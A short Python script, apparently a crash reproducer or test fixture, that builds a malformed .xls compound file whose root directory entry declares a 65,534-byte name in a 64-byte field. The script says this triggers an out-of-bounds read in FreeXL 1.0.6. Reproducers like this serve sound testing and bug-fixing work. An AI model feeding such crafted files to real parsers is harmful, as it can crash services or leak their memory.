#!/usr/bin/env python3
"""Writes damaged_directory.xls: a compound file whose header, allocation table and directory
chain are sound, but whose first directory entry claims a name of 65 534 bytes in its 64-byte
name field (FreeXL 1.0.6 reads that many bytes past the field)."""
import struct
import sys

SECTOR = 512
ENDOFCHAIN, FREESECT, FATSECT = 0xFFFFFFFE, 0xFFFFFFFF, 0xFFFFFFFD

header = bytearray(SECTOR)
header[0:8] = bytes.fromhex("d0cf11e0a1b11ae1")
struct.pack_into("<HHHHH", header, 0x18, 0x3E, 3, 0xFFFE, 9, 6)  # minor, major, byte order, shifts
struct.pack_into("<I", header, 0x2C, 1)            # one allocation-table sector
struct.pack_into("<I", header, 0x30, 0)            # directory in sector 0
struct.pack_into("<I", header, 0x38, 4096)         # mini stream cutoff
struct.pack_into("<I", header, 0x3C, ENDOFCHAIN)   # no mini allocation table
struct.pack_into("<I", header, 0x44, ENDOFCHAIN)   # no extra DIFAT sectors
difat = [1] + [FREESECT] * 108
struct.pack_into("<109I", header, 0x4C, *difat)

directory = bytearray(SECTOR)
name = "Root Entry".encode("utf-16-le")
directory[0:len(name)] = name
struct.pack_into("<H", directory, 64, 0xFFFE)      # the name length the fault needs
directory[66] = 5                                  # root storage
struct.pack_into("<III", directory, 68, FREESECT, FREESECT, FREESECT)
struct.pack_into("<I", directory, 116, ENDOFCHAIN)

table = [ENDOFCHAIN, FATSECT] + [FREESECT] * (SECTOR // 4 - 2)
fat = struct.pack("<%dI" % len(table), *table)

out = sys.argv[1] if len(sys.argv) > 1 else "damaged_directory.xls"
with open(out, "wb") as f:
    f.write(bytes(header) + bytes(directory) + fat)
